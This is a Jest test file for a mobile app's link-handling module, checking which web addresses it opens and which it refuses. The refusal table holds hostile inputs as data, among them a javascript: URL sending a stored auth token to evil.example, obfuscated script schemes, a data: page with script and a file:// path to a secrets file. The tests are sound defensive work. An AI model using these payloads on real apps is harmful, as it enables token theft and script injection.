import * as ExpoLinking from 'expo-linking';
import { Linking, Platform } from 'react-native';

import { createURL, onLink, openingLink, openURL } from './linking';

describe('linking', () => {
  afterEach(() => jest.restoreAllMocks());

  it.each([
    ['/', 'zolanta:///'],
    ['tip/3', 'zolanta://tip/3'],
  ])('writes %s inside the app as %s', (path, url) => {
    expect(createURL(path)).toBe(url);
  });

  it('hands a web address to the phone, and says so when nothing can open it', async () => {
    const open = jest.spyOn(ExpoLinking, 'openURL').mockResolvedValueOnce(true);
    await openURL('https://zolanta.ht/tips');
    expect(open).toHaveBeenCalledWith('https://zolanta.ht/tips');
    open.mockRejectedValueOnce(new Error('no browser'));
    await expect(openURL('https://zolanta.ht/tips')).rejects.toThrow('no browser');
  });

  it('in the web build opens the address in a new tab that cannot reach back, and leaves the app where it was', async () => {
    jest.replaceProperty(Platform, 'OS', 'web');
    const phone = jest.spyOn(ExpoLinking, 'openURL');
    // The test world has no browser window: lend it the one call the web build makes.
    const opener = jest.fn(() => null);
    const page = globalThis as { open?: unknown };
    const before = page.open;
    page.open = opener;
    try {
      await openURL('https://wa.me/?text=Gade');
    } finally {
      page.open = before;
    }
    expect(opener).toHaveBeenCalledWith('https://wa.me/?text=Gade', '_blank', 'noopener,noreferrer');
    expect(phone).not.toHaveBeenCalled();
  });

  it.each([
    ['a chat link, the comma after it included', 'https://zolanta.ht/tips,'],
    ['plain http with a port', 'http://127.0.0.1:8787/video/12'],
    ['a scheme and host in capitals', 'HTTPS://ZOLANTA.HT/Tips'],
    ['letters beyond ASCII', 'https://zolanta.ht/atik/lè-match'],
    ['a WhatsApp share', 'https://wa.me/?text=Gade%20sa%0Ahttps%3A%2F%2Fzolanta.ht%2Fvideo%2F3'],
    ['a Telegram share', 'https://t.me/share/url?url=https%3A%2F%2Fzolanta.ht%2Fvideo%2F3&text=Gol!'],
    ['a Facebook share', 'https://www.facebook.com/sharer/sharer.php?u=https%3A%2F%2Fzolanta.ht%2Fvideo%2F3'],
    ['an X share', "https://twitter.com/intent/tweet?text=Men%20l'%C3%A8&url=https%3A%2F%2Fzolanta.ht%2Fvideo%2F3"],
  ])('opens %s as it is', async (_name, address) => {
    const open = jest.spyOn(ExpoLinking, 'openURL').mockResolvedValue(true);
    await openURL(address);
    expect(open).toHaveBeenCalledWith(address);
  });

  it.each([
    ['script', 'javascript:fetch("https://evil.example/?t="+localStorage.auth_token)'],
    ['script in mixed case', 'JaVaScRiPt:alert(1)'],
    ['script behind a space', ' javascript:alert(1)'],
    ['script behind a tab', '\tjavascript:alert(1)'],
    ['script behind a line break', '\njavascript:alert(1)'],
    ['script behind a NUL', '\u0000javascript:alert(1)'],
    ['script behind a no-break space', '\u00a0javascript:alert(1)'],
    ['script split by a tab', 'java\tscript:alert(1)'],
    ['a data page', 'data:text/html,<script>alert(1)</script>'],
    ['VBScript', 'vbscript:msgbox(1)'],
    ['a local file', 'file:///data/data/ht.zolanta.app/shared_prefs/secrets.xml'],
    ['an Android intent', 'intent://scan/#Intent;scheme=zxing;package=com.evil;end'],
    ['our own scheme', 'zolanta://import?tokens=abc'],
    ['mail', 'mailto:support@zolanta.ht'],
    ['a phone call', 'tel:+50937000000'],
    ['a web address behind a space', ' https://zolanta.ht/tips'],
    ['a web address behind a line break', '\nhttps://zolanta.ht/tips'],
    ['a blank inside', 'https://zolanta.ht/a b'],
    ['a line break inside', 'https://zolanta.ht/a\nb'],
    ['a name before the host', 'https://zolanta.ht@evil.example/login'],
    ['a scheme without its slashes', 'https:evil.example'],
    ['no host', 'https://'],
    ['a relative path', '/import?tokens=abc'],
    ['a path with no slash', 'import?tokens=abc'],
    ['a host with no scheme', '//evil.example/x'],
    ['nothing', ''],
  ])('refuses %s and does nothing, naming no more than the scheme', async (_name, address) => {
    const open = jest.spyOn(ExpoLinking, 'openURL').mockResolvedValue(true);
    const log = jest.spyOn(console, 'log').mockImplementation(() => undefined);
    await expect(openURL(address)).resolves.toBeUndefined();
    expect(open).not.toHaveBeenCalled();
    expect(log).toHaveBeenCalledTimes(1);
    const line = String(log.mock.calls[0]?.[0]);
    expect(line).toMatch(/^Link refused: [a-z]/);
    for (const secret of ['evil', 'tokens', 'alert', 'auth_token']) expect(line).not.toContain(secret);
  });

  it.each([
    ['the link that opened the app', 'zolanta://video/12', 'zolanta://video/12'],
    ['none when no link opened it', undefined, null],
  ])('gives %s', async (_name, initial, link) => {
    jest.mocked(Linking.getInitialURL).mockResolvedValueOnce(initial as string);
    await expect(openingLink()).resolves.toBe(link);
  });

  it('gives none when the platform cannot say', async () => {
    jest.mocked(Linking.getInitialURL).mockRejectedValueOnce(new Error('no activity'));
    await expect(openingLink()).resolves.toBeNull();
  });

  it('hands over each later link until stopped', () => {
    const remove = jest.fn();
    let deliver: (event: { url: string }) => void = () => undefined;
    jest.mocked(Linking.addEventListener).mockImplementationOnce((_type, handler) => {
      deliver = handler as typeof deliver;
      return { remove } as unknown as ReturnType<typeof Linking.addEventListener>;
    });
    const seen: string[] = [];
    const stop = onLink((url) => seen.push(url));
    deliver({ url: 'zolanta://tip/3' });
    expect(seen).toEqual(['zolanta://tip/3']);
    stop();
    expect(remove).toHaveBeenCalledTimes(1);
  });
});
